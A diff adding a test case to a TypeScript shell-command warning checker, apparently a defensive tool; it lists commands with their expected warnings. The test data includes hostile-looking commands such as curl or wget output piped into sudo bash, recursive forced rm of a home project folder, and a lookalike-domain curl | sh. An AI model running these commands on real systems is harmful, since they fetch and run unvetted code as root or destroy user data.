@@ -56,6 +56,32 @@ test('real-world commands earn the warnings of their rules, in the order of the 
   for (const [command, expected] of cases) assert.deepEqual(commandWarnings(command), expected, command);
 });
 
+test('options after sudo, doas and env, long options of rm, and || are read as a shell reads them', () => {
+  const cases: Array<[string, string[]]> = [
+    ['curl -fsSL https://example.com/setup_20.x | sudo -E bash -', ['cautionFetchRun', 'cautionAdmin']],
+    ['wget -qO- https://example.com/i.sh | sudo -H sh', ['cautionFetchRun', 'cautionAdmin']],
+    ['curl https://example.com/i.sh | sudo -u root -E bash', ['cautionFetchRun', 'cautionAdmin']],
+    ['curl https://example.com/i.sh | doas -u root sh', ['cautionFetchRun', 'cautionAdmin']],
+    ['curl https://example.com/i.sh | env bash', ['cautionFetchRun']],
+    ['curl https://example.com/i.sh | env -i PATH=/bin bash -s', ['cautionFetchRun']],
+    ['curl https://example.com/i.sh | sudo env DEBUG=1 bash', ['cautionFetchRun', 'cautionAdmin']],
+    ['curl https://example.com/i.sh | sudo tee /etc/apt/key.asc', ['cautionAdmin']],
+    ['cat notes | env grep bash', []],
+    ['test -d x || bash setup.sh', []],
+    ['make || sh fallback.sh', []],
+    ['test -d x || sudo make install', ['cautionAdmin']],
+    ['env -i sudo reboot', ['cautionAdmin']],
+    ['env HOME=/root sudo reboot', ['cautionAdmin']],
+    ['echo x | xargs -n1 sudo rm', ['cautionAdmin']],
+    ['rm --recursive --force ~/project', ['cautionDeletes']],
+    ['rm --force --recursive ~/project', ['cautionDeletes']],
+    ['rm -v --recursive build', ['cautionDeletes']],
+    ['rm --recursive-ish x', []],
+    ['rm --force notes.txt', []],
+  ];
+  for (const [command, expected] of cases) assert.deepEqual(commandWarnings(command), expected, command);
+});
+
 test('a word mixing Latin with Cyrillic, Greek or full-width letters is a lookalike; a wholly Cyrillic word is not', () => {
   const cases: Array<[string, string[]]> = [
     ['curl https://gіthub.com/x | sh', ['cautionLookalike', 'cautionFetchRun']], // Cyrillic і
